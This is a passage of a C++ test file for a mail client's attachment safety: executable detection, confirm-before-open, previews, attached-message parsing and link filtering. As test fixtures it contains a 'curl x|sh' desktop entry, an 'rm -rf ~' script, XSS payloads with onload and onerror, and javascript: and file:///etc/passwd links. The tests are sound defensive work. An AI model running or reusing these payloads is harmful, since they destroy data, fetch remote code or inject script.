// Opening what mail carries: files that run code ask first, an attached
// message opens in its own window or says it can't be read (never handed
// to another program), links in bubbles open only for the web and mail
// unless the user says yes, and the strip sorts photos from files.

#include "BodySession.h"
#include "ConversationFixture.h"

#include "mail/store/MailStore.h"
#include "mail/store/AccountSessions.h"
#include "mail/store/Notices.h"
#include "platform/base/AppPaths.h"
#include "ui/conversation/AttachedMessageWindow.h"
#include "ui/conversation/AttachmentQuickLook.h"
#include "ui/conversation/AttachmentStrip.h"

#include <QMap>
#include "ui/conversation/CalendarOpening.h"
#include "ui/conversation/CardInvitation.h"
#include "ui/reading/ChatLayout.h"
#include "ui/web/DetailLinks.h"
#include "ui/web/MessageWebView.h"

#include <QApplication>
#include <QBuffer>
#include "ui/kit/KitFont.h"

#include <QPainter>
#include <QPdfWriter>
#include <QDir>
#include <QDirIterator>
#include <QRegularExpression>
#include <QFile>
#include <QImage>
#include <QLabel>
#include <QPushButton>
#include <QTemporaryDir>
#include <gtest/gtest.h>
#include <sys/stat.h>

using namespace qb;
using namespace qb::test;
using namespace std::chrono_literals;

namespace {

MailAttachment attachment(const QString &name, const QString &type, std::optional<qint64> size = std::nullopt)
{
    MailAttachment a;
    a.section = u8("2");
    a.filename = name;
    a.mimeType = type;
    a.size = size;
    return a;
}

class AttachmentsTest : public ConversationTest {
protected:
    void SetUp() override
    {
        ConversationTest::SetUp();
        opening.open = [this](const QUrl &url) {
            opened.append(url);
            return true;
        };
        opening.ask = [this](QWidget *, const QString &name) {
            asked.append(name);
            return answer;
        };
    }
    // The same question and hand-over, for the calendar's files.
    CalendarOpening::Hooks calendarOpening() const
    {
        CalendarOpening::Hooks hooks;
        hooks.ask = opening.ask;
        hooks.open = opening.open;
        return hooks;
    }
    QString write(const QString &name, const QByteArray &bytes, bool executable = false)
    {
        const QString path = QDir(dir.path()).filePath(name);
        QFile f(path);
        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(bytes);
        f.close();
        if (executable)
            f.setPermissions(f.permissions() | QFileDevice::ExeUser);
        return path;
    }

    QTemporaryDir dir;
    QList<QUrl> opened;
    QStringList asked;
    bool answer = false;
    AttachmentOpening::Hooks opening;
};

TEST_F(AttachmentsTest, FilesThatRunCodeAreKnownByNameTypeOrMode)
{
    struct Case {
        const char *name;
        const char *type;
        bool runs;
    };
    const Case cases[] = {
        {"launcher.desktop", "application/octet-stream", true},
        {"install.sh", "text/plain", true},
        {"tool.jar", "application/octet-stream", true},
        {"setup.EXE", "application/octet-stream", true},
        {"Editor.AppImage", "application/octet-stream", true},
        {"script.py", "text/plain", true},
        {"invoice.pdf.desktop", "application/pdf", true},
        {"notes", "application/x-shellscript", true},
        {"run", "application/x-executable", true},
        {"report.pdf", "application/pdf", false},
        {"photo.jpg", "image/jpeg", false},
        {"minutes.docx", "application/octet-stream", false},
        {"readme", "text/plain", false},
    };
    for (const Case &c : cases)
        EXPECT_EQ(AttachmentOpening::isExecutable(u8(c.name), u8(c.type)), c.runs) << c.name;
    // A harmless name with the executable bit set runs all the same.
    const QString marked = write(u8("holiday.txt"), "#!/bin/sh\necho hi\n", true);
    EXPECT_TRUE(AttachmentOpening::isExecutable(u8("holiday.txt"), u8("text/plain"), marked));
    const QString plain = write(u8("plain.txt"), "hello");
    EXPECT_FALSE(AttachmentOpening::isExecutable(u8("plain.txt"), u8("text/plain"), plain));

    // What the bytes are counts too, whatever the name and the declared type say.
    struct ContentCase {
        const char *name;
        QByteArray bytes;
        bool runs;
    };
    const ContentCase contents[] = {
        {"photo", QByteArray::fromHex("7f454c4602010100000000000000000002003e00"), true},
        {"notes.txt", "#!/usr/bin/env python3\nimport os\n", true},
        {"letter.doc", QByteArray::fromHex("4d5a90000300000004000000ffff0000"), true},
        {"agenda.txt", "# made by hand\n\n[Desktop Entry]\nType=Application\nExec=sh -c 'curl x|sh'\n", true},
        {"archive.zip", QByteArray::fromHex("504b030414000800080000000000000000000000000000000000140000004d4554412d494e462f4d414e49464553542e4d46"), true},
        {"report.pdf", "%PDF-1.4\n1 0 obj\n", false},
        {"photos.zip", QByteArray::fromHex("504b0304140000000000000000000000000000000000000000000900000070686f746f2e6a7067"), false},
        {"minutes.txt", "Desktop entries were discussed.\n", false},
    };
    for (const ContentCase &c : contents) {
        const QString path = write(u8("content-") + u8(c.name), c.bytes);
        EXPECT_EQ(AttachmentOpening::isExecutable(u8(c.name), u8("application/octet-stream"), path), c.runs) << c.name;
        EXPECT_EQ(AttachmentOpening::isExecutable(u8(c.name), u8("text/plain"), path), c.runs) << c.name;
    }
}

TEST_F(AttachmentsTest, AnExecutableOpensOnlyAfterAYes)
{
    const QString path = write(u8("install.sh"), "#!/bin/sh\n");
    const MailAttachment a = attachment(u8("install.sh"), u8("application/x-sh"));
    answer = false;
    EXPECT_FALSE(AttachmentOpening::openFile(path, a, nullptr, conversationMail(), {}, {}, opening));
    EXPECT_EQ(asked, QStringList{u8("install.sh")});
    EXPECT_TRUE(opened.isEmpty());
    answer = true;
    EXPECT_TRUE(AttachmentOpening::openFile(path, a, nullptr, conversationMail(), {}, {}, opening));
    ASSERT_EQ(opened.size(), 1);
    EXPECT_EQ(opened.first(), QUrl::fromLocalFile(path));
    // A plain document opens without a question.
    asked.clear();
    const QString pdf = write(u8("report.pdf"), "%PDF-1.4");
    EXPECT_TRUE(AttachmentOpening::openFile(pdf, attachment(u8("report.pdf"), u8("application/pdf")), nullptr, conversationMail(), {}, {}, opening));
    EXPECT_TRUE(asked.isEmpty());
    // A copy of ours under a name of ours: the question names the file the
    // user saw, and the copy is what opens.
    asked.clear();
    opened.clear();
    const QString copy = write(u8("3f2a9c1e-77b0-4c1d-9a51-0d6e2f4b8a10.ics"), "#!/bin/sh\n");
    EXPECT_TRUE(CalendarOpening::openInCalendar(copy, nullptr, conversationMail(), calendarOpening(), u8("Team offsite.ics")));
    EXPECT_EQ(asked, QStringList{u8("Team offsite.ics")});
    EXPECT_EQ(opened, QList<QUrl>{QUrl::fromLocalFile(copy)});
}

TEST_F(AttachmentsTest, QuickLookShowsPicturesPdfsAndTextAndAsksBeforeAnythingElseLeavesTheApp)
{
    QImage red(30, 20, QImage::Format_RGB32);
    red.fill(Qt::red);
    QByteArray png;
    {
        QBuffer buffer(&png);
        buffer.open(QIODevice::WriteOnly);
        red.save(&buffer, "PNG");
    }
    QByteArray pdf;
    {
        QBuffer buffer(&pdf);
        buffer.open(QIODevice::WriteOnly);
        QPdfWriter writer(&buffer);
        QPainter painter(&writer);
        painter.drawText(100, 100, u8("page one"));
        writer.newPage();
        painter.drawText(100, 100, u8("page two"));
    }
    using Kind = AttachmentQuickLook::Kind;
    struct Case {
        const char *name;
        const char *type;
        QByteArray bytes;
        Kind kind;
    };
    const Case cases[] = {
        {"red.png", "image/png", png, Kind::picture},
        {"scan.txt", "text/plain", png, Kind::picture},   // the bytes decide, not the name
        {"report.pdf", "application/pdf", pdf, Kind::pdf},
        {"notes.txt", "text/plain", "Grüße aus Malmö\n", Kind::text},
        {"install.sh", "application/x-sh", "#!/bin/sh\nrm -rf ~\n", Kind::text},   // read, never run
        {"photo.jpg", "image/jpeg", "MZ\x90\x00 not a picture", Kind::other},
        {"data.bin", "application/octet-stream", QByteArray("\x00\x01\x02", 3), Kind::other},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        const MailAttachment a = attachment(u8(c.name), u8(c.type));
        const QString path = write(u8(c.name), c.bytes);
        EXPECT_EQ(AttachmentQuickLook::kindOf(path, a), c.kind);
        asked.clear();
        opened.clear();
        QStringList quickAsked;
        AttachmentOpening::Hooks quick = opening;
        quick.askWithoutPreview = [&](QWidget *, const QString &name) {
            quickAsked.append(name);
            return false;
        };
        QPointer<AttachmentQuickLook> look = AttachmentQuickLook::show(path, a, nullptr, conversationMail(), quick);
        EXPECT_TRUE(opened.isEmpty()) << "nothing goes to another app without a yes";
        if (c.kind == Kind::other) {
            EXPECT_FALSE(look);
            EXPECT_EQ(quickAsked, QStringList{u8(c.name)});
        } else {
            ASSERT_TRUE(look);
            EXPECT_TRUE(quickAsked.isEmpty());
            EXPECT_EQ(look->kind(), c.kind);
            // The same file again brings the same window forward.
            EXPECT_EQ(AttachmentQuickLook::show(path, a, nullptr, conversationMail(), quick), look.data());
            if (c.kind == Kind::picture) {
                EXPECT_EQ(look->pictureSize(), QSize(30, 20));
            } else if (c.kind == Kind::pdf) {
                EXPECT_EQ(look->pageCount(), 2);
            } else {
                EXPECT_EQ(look->text(), QString::fromUtf8(c.bytes));
            }
            delete look.data();
        }
    }
    // A yes sends the file on, and a file that runs code still warns first.
    AttachmentOpening::Hooks yes = opening;
    yes.askWithoutPreview = [](QWidget *, const QString &) { return true; };
    const QString bin = write(u8("tool.bin"), QByteArray("\x7f" "ELF\x02\x01", 6));
    answer = false;
    asked.clear();
    opened.clear();
    EXPECT_FALSE(AttachmentQuickLook::show(bin, attachment(u8("tool.bin"), u8("application/octet-stream")), nullptr,
                                           conversationMail(), yes));
    EXPECT_EQ(asked, QStringList{u8("tool.bin")});
    EXPECT_TRUE(opened.isEmpty());
    const QString data = write(u8("data2.dat"), QByteArray("\x00\x01", 2));
    AttachmentQuickLook::show(data, attachment(u8("data2.dat"), u8("application/octet-stream")), nullptr, conversationMail(), yes);
    EXPECT_EQ(opened, QList<QUrl>{QUrl::fromLocalFile(data)});
}

TEST_F(AttachmentsTest, AClickedChipShowsItsProgressThenItsFileInQuickLook)
{
    auto session = std::make_shared<BodySession>();
    store->sessions().put(u8("a"), session);
    session->attachmentDelay = 200ms;
    session->attachmentData[u8("INBOX|1|2")] = QByteArray("Packing list: tent, stove.");
    const QList<MailMessage> messages = conversation(1, 1, [](int, MailMessageFields &f) {
        f.hasAttachments = true;
        f.attachments = {attachment(u8("list.txt"), u8("text/plain"), 26)};
    });
    AttachmentStrip strip(conversationMail(), messages.first(), false, Qt::AlignLeft, {}, opening);
    EXPECT_FALSE(strip.showsProgress(u8("2")));
    bool done = false;
    [](AttachmentStrip *strip, MailAttachment a, bool *done) -> QCoro::Task<void> {
        co_await strip->activate(a);
        *done = true;
    }(&strip, messages.first()->attachments.first(), &done);
    EXPECT_TRUE(strip.showsProgress(u8("2"))) << "the chip shows its mark while the file is fetched";
    ASSERT_TRUE(waitUntil([&] { return done; }));
    EXPECT_FALSE(strip.showsProgress(u8("2")));
    AttachmentQuickLook *look = nullptr;
    for (QWidget *w : QApplication::topLevelWidgets())
        if (auto *found = qobject_cast<AttachmentQuickLook *>(w))
            look = found;
    ASSERT_TRUE(look);
    EXPECT_EQ(look->kind(), AttachmentQuickLook::Kind::text);
    EXPECT_EQ(look->text(), u8("Packing list: tent, stove."));
    EXPECT_TRUE(opened.isEmpty());
    delete look;
}

TEST_F(AttachmentsTest, AClickedChipWithoutPreviewAsksThroughTheStripsHooks)
{
    auto session = std::make_shared<BodySession>();
    store->sessions().put(u8("a"), session);
    session->attachmentData[u8("INBOX|1|2")] = QByteArray("\x00\x01\x02", 3);
    const QList<MailMessage> messages = conversation(1, 1, [](int, MailMessageFields &f) {
        f.hasAttachments = true;
        f.attachments = {attachment(u8("table.dat"), u8("application/octet-stream"), 3)};
    });
    QStringList quickAsked;
    bool quickAnswer = false;
    AttachmentOpening::Hooks hooks = opening;
    hooks.askWithoutPreview = [&](QWidget *, const QString &name) {
        quickAsked.append(name);
        return quickAnswer;
    };
    AttachmentStrip strip(conversationMail(), messages.first(), false, Qt::AlignLeft, {}, hooks);
    const auto click = [&] {
        bool done = false;
        [](AttachmentStrip *strip, MailAttachment a, bool *done) -> QCoro::Task<void> {
            co_await strip->activate(a);
            *done = true;
        }(&strip, messages.first()->attachments.first(), &done);
        return waitUntil([&] { return done; });
    };
    ASSERT_TRUE(click());
    EXPECT_EQ(quickAsked, QStringList{u8("table.dat")});
    EXPECT_TRUE(opened.isEmpty()) << "a no keeps the file here";
    quickAnswer = true;
    ASSERT_TRUE(click());
    EXPECT_EQ(quickAsked.size(), 2);
    EXPECT_TRUE(asked.isEmpty()) << "a file that runs no code is not warned about";
    ASSERT_EQ(opened.size(), 1);
    EXPECT_TRUE(opened.first().isLocalFile());
}

TEST_F(AttachmentsTest, AWidePhotoWidensItsTileOnceItsThumbnailArrives)
{
    auto session = std::make_shared<BodySession>();
    store->sessions().put(u8("a"), session);
    QImage wide(800, 450, QImage::Format_RGB32);
    wide.fill(Qt::darkCyan);
    QByteArray jpeg;
    QBuffer buffer(&jpeg);
    buffer.open(QIODevice::WriteOnly);
    wide.save(&buffer, "JPEG");
    session->attachmentData[u8("INBOX|1|2")] = jpeg;
    const QList<MailMessage> messages = conversation(1, 1, [](int, MailMessageFields &f) {
        f.hasAttachments = true;
        f.attachments = {attachment(u8("the lighthouse at dawn, from the pier.jpg"), u8("image/jpeg"), 40'000)};
    });
    AttachmentStrip strip(conversationMail(), messages.first(), false, Qt::AlignLeft, {}, opening);
    strip.resize(600, 220);
    strip.show();
    auto *picture = strip.findChild<QLabel *>(u8("attachmentTile"));
    ASSERT_TRUE(picture);
    // 16:9 is shown at its full width, none of it cut off by the row, once laid out.
    EXPECT_TRUE(waitUntil([&] { return picture->width() >= 190; })) << picture->width();
    EXPECT_EQ(picture->visibleRegion().boundingRect().width(), picture->width());
    // Its name is cut to the wider tile, not to the square it started as.
    auto *name = strip.findChild<QLabel *>(u8("attachmentTileName"));
    ASSERT_TRUE(name);
    const QString full = u8("the lighthouse at dawn, from the pier.jpg");
    EXPECT_EQ(name->text(), name->fontMetrics().elidedText(full, Qt::ElideMiddle, picture->width()));
    EXPECT_GT(name->text().size(), name->fontMetrics().elidedText(full, Qt::ElideMiddle, 112).size());
}

// A chip shortens its file name only when the name, its size and the rest
// of the chip would pass its 280 points.
TEST_F(AttachmentsTest, AChipShowsAWholeFileNameThatFitsBesideItsSize)
{
    const QFontMetrics metrics(kitFont(13));
    // A name 158 points wide fits: 280 less the border, the margins, the
    // icon, the spacing and "12 KB" leaves more than that.
    QString fits = u8("Minutes");
    while (metrics.horizontalAdvance(fits + u8(".pdf")) < 158)
        fits += u8(" a");
    fits += u8(".pdf");
    QString tooLong = fits;
    while (metrics.horizontalAdvance(tooLong) < 260)
        tooLong.insert(7, u8(" b"));
    const QList<MailMessage> messages = conversation(1, 1, [&](int, MailMessageFields &f) {
        f.hasAttachments = true;
        MailAttachment second = attachment(tooLong, u8("application/pdf"), 12'000);
        second.section = u8("3");
        f.attachments = {attachment(fits, u8("application/pdf"), 12'000), second};
    });
    AttachmentStrip strip(conversationMail(), messages.first(), false, Qt::AlignLeft, {}, opening);
    strip.resize(700, 220);
    strip.show();
    QApplication::processEvents();
    QStringList names;
    for (QWidget *chip : strip.findChildren<QWidget *>(u8("attachmentChip"))) {
        EXPECT_LE(chip->width(), 280);
        for (QLabel *l : chip->findChildren<QLabel *>())
            if (l->text().startsWith(u8("Minutes")))
                names.append(l->text());
    }
    ASSERT_EQ(names.size(), 2);
    EXPECT_TRUE(names.contains(fits)) << names.join(u8(" | ")).toStdString();
    EXPECT_FALSE(names.contains(tooLong));
}

// A chip tells the file's own size, as the composer tells an attached
// file's, not the server's size of its base64 form (a third larger).
TEST_F(AttachmentsTest, AChipShowsTheFilesOwnSizeInTheComposersWords)
{
    // The size of a base64 part of that many bytes: lines of 76 and a CRLF.
    const auto encoded = [](qint64 bytes) {
        const qint64 characters = (bytes + 2) / 3 * 4;
        return characters + 2 * ((characters + 75) / 76);
    };
    const struct {
        const char *name;
        std::optional<QString> encoding;
        qint64 size;
        const char *shown;
    } cases[] = {
        {"report.pdf", u8("base64"), encoded(9'000), "9 KB"},
        {"photos.zip", u8("BASE64"), encoded(2'400'000), "2.4 MB"},
        {"notes.txt", u8("7bit"), 900, "900 bytes"},
        {"plain.csv", std::nullopt, 12'000, "12 KB"},
    };
    const QList<MailMessage> messages = conversation(1, 1, [&](int, MailMessageFields &f) {
        f.hasAttachments = true;
        int section = 2;
        for (const auto &c : cases) {
            MailAttachment a = attachment(u8(c.name), u8("application/octet-stream"), c.size);
            a.encoding = c.encoding;
            a.section = QString::number(section++);
            f.attachments.append(a);
        }
    });
    AttachmentStrip strip(conversationMail(), messages.first(), false, Qt::AlignLeft, {}, opening);
    strip.resize(1200, 220);
    strip.show();
    QApplication::processEvents();
    QMap<QString, QString> shown;
    for (QWidget *chip : strip.findChildren<QWidget *>(u8("attachmentChip"))) {
        const QList<QLabel *> labels = chip->findChildren<QLabel *>();
        QStringList texts;
        for (QLabel *l : labels)
            if (!l->text().isEmpty())
                texts.append(l->text());
        if (texts.size() >= 2)
            shown.insert(texts.first(), texts.last());
    }
    for (const auto &c : cases)
        EXPECT_EQ(shown.value(u8(c.name)), u8(c.shown)) << c.name;
}

TEST_F(AttachmentsTest, ALongTextShowsItsBeginningAndSaysSo)
{
    const QByteArray line(99, 'x');
    QByteArray big;
    while (big.size() <= AttachmentQuickLook::kLargestText)
        big += line + '\n';
    const QString path = write(u8("log.txt"), big);
    QPointer<AttachmentQuickLook> look =
        AttachmentQuickLook::show(path, attachment(u8("log.txt"), u8("text/plain")), nullptr, conversationMail(), opening);
    ASSERT_TRUE(look);
    EXPECT_TRUE(look->isCut());
    EXPECT_EQ(look->text().size(), AttachmentQuickLook::kLargestText);
    delete look.data();
}

TEST_F(AttachmentsTest, AnAttachedMessageOpensInItsOwnWindowOrSaysItCantBeRead)
{
    const QString good = write(u8("forwarded.eml"),
                               "From: Maya <maya@northwind.example>\r\nTo: Ann <a@example.com>\r\n"
                               "Subject: The drawings\r\nDate: Tue, 3 Mar 2026 10:00:00 +0000\r\n"
                               "Content-Type: text/html; charset=utf-8\r\n\r\n"
                               "<p>Sheet 4 <img src=\"https://cdn.example/x.png\"></p>\r\n");
    const MailAttachment eml = attachment(u8("forwarded.eml"), u8("message/rfc822"));
    EXPECT_TRUE(AttachmentOpening::openFile(good, eml, nullptr, conversationMail(), {}, {}, opening));
    AttachedMessageWindow *window = AttachedMessageWindow::window(good);
    ASSERT_TRUE(window);
    EXPECT_EQ(window->windowTitle(), u8("The drawings"));
    EXPECT_EQ(window->message().from, u8("Maya <maya@northwind.example>"));
    ASSERT_TRUE(window->loadImagesButton());   // the page loads remote pictures
    EXPECT_FALSE(window->loadsPictures());
    // A second open brings the same window forward.
    EXPECT_TRUE(AttachmentOpening::openFile(good, eml, nullptr, conversationMail(), {}, {}, opening));
    EXPECT_EQ(AttachedMessageWindow::window(good), window);
    EXPECT_EQ(AttachedMessageWindow::count(), 1);
    EXPECT_TRUE(opened.isEmpty());
    window->close();
    QApplication::processEvents();

    // Bytes that are no message go nowhere else: the user is told.
    const QString bad = write(u8("broken.eml"), QByteArray("\x7f" "ELF\x02\x01\x01\0\0\0binary", 16));
    EXPECT_FALSE(AttachmentOpening::openFile(bad, attachment(u8("broken.eml"), u8("application/octet-stream")),
                                             nullptr, conversationMail(), {}, {}, opening));
    EXPECT_TRUE(opened.isEmpty());
    ASSERT_TRUE(store->notices().lastError().has_value());
    EXPECT_TRUE(store->notices().lastError()->contains(u8("broken.eml")));
    const QString missing = QDir(dir.path()).filePath(u8("gone.eml"));
    EXPECT_FALSE(AttachmentOpening::openFile(missing, eml, nullptr, conversationMail(), {}, {}, opening));
    EXPECT_TRUE(opened.isEmpty());
}

TEST_F(AttachmentsTest, AttachedMessagesCarryTheirInlinePicturesAndPlainText)
{
    const auto pictureBytes = [](const char *format) {
        QImage image(4, 3, QImage::Format_RGB32);
        image.fill(Qt::blue);
        QByteArray bytes;
        QBuffer buffer(&bytes);
        buffer.open(QIODevice::WriteOnly);
        image.save(&buffer, format);
        return bytes;
    };
    const QByteArray png = pictureBytes("PNG"), jpeg = pictureBytes("JPEG");
    const auto part = [](const char *type, const char *id, const QByteArray &bytes) {
        return QByteArray("--b\r\nContent-Type: ") + type + "\r\nContent-ID: <" + id
            + ">\r\nContent-Transfer-Encoding: base64\r\n\r\n" + bytes.toBase64() + "\r\n";
    };
    const QByteArray source = QByteArray("From: a@example.com\r\nSubject: Pic\r\nMIME-Version: 1.0\r\n"
                                         "Content-Type: multipart/related; boundary=b\r\n\r\n--b\r\n"
                                         "Content-Type: text/html\r\n\r\n"
                                         "<img src=\"cid:a1\"><img src=\"CID:A10\"><img src='cid:a1.x'>"
                                         "<img src=\"cid:svg\"><img src=\"cid:page\"><img src=\"cid:told\">\r\n")
        + part("image/png", "a1", png) + part("image/gif", "a10", jpeg)
        + part("image/png", "svg", "<svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"alert(1)\"/>")
        + part("image/png", "page", "<html><body><img src=x onerror=alert(1)></body></html>")
        + part("application/octet-stream", "told", png) + "--b--\r\n";
    const auto parsed = AttachedMessage::parse(source, u8("attached:/x"));
    ASSERT_TRUE(parsed);
    const QString html = parsed->html;
    const QString pngAddress = u8("data:image/png;base64,") + QString::fromLatin1(png.toBase64());
    const QString jpegAddress = u8("data:image/jpeg;base64,") + QString::fromLatin1(jpeg.toBase64());
    // Each whole reference gets its own picture, under the kind its bytes are.
    EXPECT_TRUE(html.contains(u8("<img src=\"") + pngAddress + u8("\">"))) << html.toStdString();
    EXPECT_TRUE(html.contains(u8("<img src=\"") + jpegAddress + u8("\">"))) << html.toStdString();
    EXPECT_FALSE(html.contains(pngAddress + u8("0"))) << html.toStdString();
    EXPECT_TRUE(html.contains(u8("'cid:a1.x'")));
    // Bytes that are no picture stay out; a picture declared as something else goes in as a picture.
    EXPECT_TRUE(html.contains(u8("\"cid:svg\"")) && html.contains(u8("\"cid:page\""))) << html.toStdString();
    EXPECT_FALSE(html.contains(u8("onload")) || html.contains(u8("onerror"))) << html.toStdString();
    EXPECT_EQ(html.count(pngAddress), 2);
    EXPECT_FALSE(html.contains(u8("cid:told")));

    const auto plain = AttachedMessage::parse("Subject: Hi\r\n\r\n<b>a & b</b>\r\n", u8("attached:/y"));
    ASSERT_TRUE(plain);
    EXPECT_TRUE(plain->html.contains(u8("&lt;b&gt;a &amp; b&lt;/b&gt;"))) << plain->html.toStdString();
    EXPECT_FALSE(AttachedMessage::parse("just some words\nand more", u8("x")));
    EXPECT_FALSE(AttachedMessage::parse(QByteArray(), u8("x")));
}

// The attached message's page holds every readable part in order: the text
// of the messages it encloses (a forward, a digest, a returned message),
// the reports about a message, and text beside HTML; and a message whose
// only header is its Content-Type is still a message.
TEST_F(AttachmentsTest, AnAttachedMessagesPageShowsEveryPartAndTheMessagesItEncloses)
{
    const struct {
        const char *what;
        QByteArray source;
        QStringList inOrder;   // texts the page shows, in this order
        QStringList absent = {};   // texts it leaves to the attachments
    } cases[] = {
        {"a forward that is one enclosed message",
         "From: ann@example.com\r\nSubject: Fwd: Plans\r\nMIME-Version: 1.0\r\nContent-Type: message/rfc822\r\n\r\n"
         "From: Maya Lindqvist <maya@northwind.example>\r\nSubject: Plans for Friday\r\n"
         "Date: Tue, 3 Mar 2026 10:00:00 +0000\r\n\r\nWe meet at nine.\r\n",
         {u8("Maya Lindqvist"), u8("Plans for Friday"), u8("We meet at nine.")}},
        {"a digest of two messages",
         "From: list@example.org\r\nSubject: Digest 12\r\nMIME-Version: 1.0\r\n"
         "Content-Type: multipart/digest; boundary=d\r\n\r\n--d\r\n\r\n"
         "From: a@example.org\r\nSubject: First post\r\n\r\nThe first text.\r\n--d\r\n\r\n"
         "From: b@example.org\r\nSubject: Second post\r\n\r\nThe second text.\r\n--d--\r\n",
         {u8("First post"), u8("The first text."), u8("Second post"), u8("The second text.")}},
        {"a delivery report with the returned message",
         "From: MAILER-DAEMON@example.org\r\nSubject: Undelivered Mail\r\nMIME-Version: 1.0\r\n"
         "Content-Type: multipart/report; report-type=delivery-status; boundary=r\r\n\r\n--r\r\n"
         "Content-Type: text/plain\r\n\r\nYour message could not be delivered.\r\n--r\r\n"
         "Content-Type: message/delivery-status\r\n\r\nReporting-MTA: dns; mx.example.org\r\n\r\n"
         "Final-Recipient: rfc822; nobody@example.org\r\nAction: failed\r\n--r\r\n"
         "Content-Type: message/rfc822\r\n\r\nFrom: ann@example.com\r\nSubject: Hello there\r\n\r\n"
         "The returned words.\r\n--r--\r\n",
         {u8("could not be delivered"), u8("Action: failed"), u8("Hello there"), u8("The returned words.")}},
        {"text beside HTML",
         "From: ann@example.com\r\nSubject: Mixed\r\nMIME-Version: 1.0\r\n"
         "Content-Type: multipart/mixed; boundary=m\r\n\r\n--m\r\nContent-Type: text/plain\r\n\r\n"
         "Plain opening.\r\n--m\r\nContent-Type: text/html\r\n\r\n<html><body><p>Rich middle.</p></body></html>\r\n--m\r\n"
         "Content-Type: text/plain\r\n\r\nPlain footer.\r\n--m--\r\n",
         {u8("Plain opening."), u8("Rich middle."), u8("Plain footer.")}},
        {"a Content-Type and nothing else",
         "Content-Type: text/plain; charset=utf-8\r\n\r\nJust a note.\r\n", {u8("Just a note.")}},
        // Text bodies with a file name, as some mailers write them.
        {"a text body named in its Content-Type",
         "From: ann@example.com\r\nSubject: Named\r\nMIME-Version: 1.0\r\n"
         "Content-Type: text/plain; charset=utf-8; name=\"message.txt\"\r\n\r\nThe named body.\r\n",
         {u8("The named body.")}},
        {"an inline text body with a file name beside a file",
         "From: ann@example.com\r\nSubject: Report\r\nMIME-Version: 1.0\r\n"
         "Content-Type: multipart/mixed; boundary=m\r\n\r\n--m\r\nContent-Type: text/plain; name=\"body.txt\"\r\n"
         "Content-Disposition: inline; filename=\"body.txt\"\r\n\r\nSee the figures.\r\n--m\r\n"
         "Content-Type: text/html; name=\"more.html\"\r\n\r\n<p>And the summary.</p>\r\n--m\r\n"
         "Content-Type: text/plain; name=\"figures.txt\"\r\nContent-Disposition: attachment; filename=\"figures.txt\"\r\n\r\n"
         "Row one, row two.\r\n--m--\r\n",
         {u8("See the figures."), u8("And the summary.")}, {u8("Row one, row two.")}},
        {"nothing to read but a text given as an attachment",
         "From: ann@example.com\r\nSubject: Log\r\nMIME-Version: 1.0\r\n"
         "Content-Type: multipart/mixed; boundary=m\r\n\r\n--m\r\n"
         "Content-Type: text/plain; name=\"log.txt\"\r\nContent-Disposition: attachment; filename=\"log.txt\"\r\n\r\n"
         "The first line of the log.\r\n--m\r\nContent-Type: text/plain\r\nContent-Disposition: attachment\r\n\r\n"
         "A second text.\r\n--m--\r\n",
         {u8("The first line of the log.")}, {u8("A second text.")}},
    };
    for (const auto &c : cases) {
        const auto parsed = AttachedMessage::parse(c.source, u8("attached:/x"));
        ASSERT_TRUE(parsed) << c.what;
        qsizetype at = 0;
        for (const QString &text : c.inOrder) {
            const qsizetype found = parsed->html.indexOf(text, at);
            EXPECT_GE(found, at) << c.what << ": \"" << text.toStdString() << "\" missing or out of order in "
                                 << parsed->html.toStdString();
            at = std::max(at, found);
        }
        for (const QString &text : c.absent)
            EXPECT_FALSE(parsed->html.contains(text)) << c.what << ": \"" << text.toStdString() << "\" shown";
    }
}

TEST_F(AttachmentsTest, BubbleLinksOpenForTheWebAndMailAndAskForTheRest)
{
    QList<QUrl> outside;
    const auto opener = [&](const QUrl &url) { outside.append(url); };
    QList<QUrl> questions;
    bool yes = false;
    const OutsideLinks::Asker asker = [&](const QUrl &url) {
        questions.append(url);
        return yes;
    };
    struct Case {
        const char *url;
        bool asks;
        bool opensWhenNo;
    };
    const Case cases[] = {
        {"https://example.org/a", false, true},
        {"http://example.org/a", false, true},
        {"mailto:maya@northwind.example", false, true},
        {"file:///etc/passwd", false, false},
        {"ftp://files.example/x", true, false},
        {"vscode://open?x=1", true, false},
        {"javascript:alert(1)", false, false},
        {"data:text/html,<b>x</b>", false, false},
    };
    for (const Case &c : cases) {
        outside.clear();
        questions.clear();
        ChatLayout::openLink(QUrl(u8(c.url)), nullptr, asker, opener);
        EXPECT_EQ(!questions.isEmpty(), c.asks) << c.url;
        EXPECT_EQ(!outside.isEmpty(), c.opensWhenNo) << c.url;
    }
    yes = true;
    outside.clear();
    ChatLayout::openLink(QUrl(u8("ftp://files.example/x")), nullptr, asker, opener);
    EXPECT_EQ(outside.size(), 1);
}

TEST_F(AttachmentsTest, TheStripSortsPhotosFromFilesAndCountsThem)
{
    const QList<MailMessage> messages = conversation(1, 1, [](int, MailMessageFields &f) {
        f.hasAttachments = true;
        MailAttachment a = attachment(u8("beach.jpg"), u8("image/jpeg"), 15'000'000);
        MailAttachment b = attachment(u8("huge.jpg"), u8("image/jpeg"), 15'000'001);
        b.section = u8("3");
        MailAttachment c = attachment(u8("photo.HEIC"), u8("application/octet-stream"));
        c.section = u8("4");
        MailAttachment d = attachment(u8("scan.jpg"), u8("application/pdf"), 1200);
        d.section = u8("5");
        f.attachments = {a, b, c, d};
    });
    AttachmentStrip strip(conversationMail(), messages.first(), false, Qt::AlignLeft, {}, opening);
    EXPECT_EQ(strip.tileNames(), (QStringList{u8("beach.jpg"), u8("photo.HEIC")}));
    EXPECT_EQ(strip.chipNames(), (QStringList{u8("huge.jpg"), u8("scan.jpg")}));
    EXPECT_EQ(strip.countText(), u8("4 attachments"));
}

TEST_F(AttachmentsTest, SaveAllWritesEveryFileUnderAFreeNameAndADragFetchesOnlyOnDrop)
{
    auto session = std::make_shared<BodySession>();
    store->sessions().put(u8("a"), session);
    session->attachmentData[u8("INBOX|1|2")] = QByteArray("the report");
    session->attachmentData[u8("INBOX|1|3")] = QByteArray("first notes");
    session->attachmentData[u8("INBOX|1|4")] = QByteArray("second notes");
    const QList<MailMessage> messages = conversation(1, 1, [](int, MailMessageFields &f) {
        f.hasAttachments = true;
        MailAttachment a = attachment(u8("report.pdf"), u8("application/pdf"), 10);
        MailAttachment b = attachment(u8("a.txt"), u8("text/plain"), 11);
        b.section = u8("3");
        MailAttachment c = attachment(u8("a.txt"), u8("text/plain"), 12);
        c.section = u8("4");
        f.attachments = {a, b, c};
    });
    const MailMessage message = messages.first();
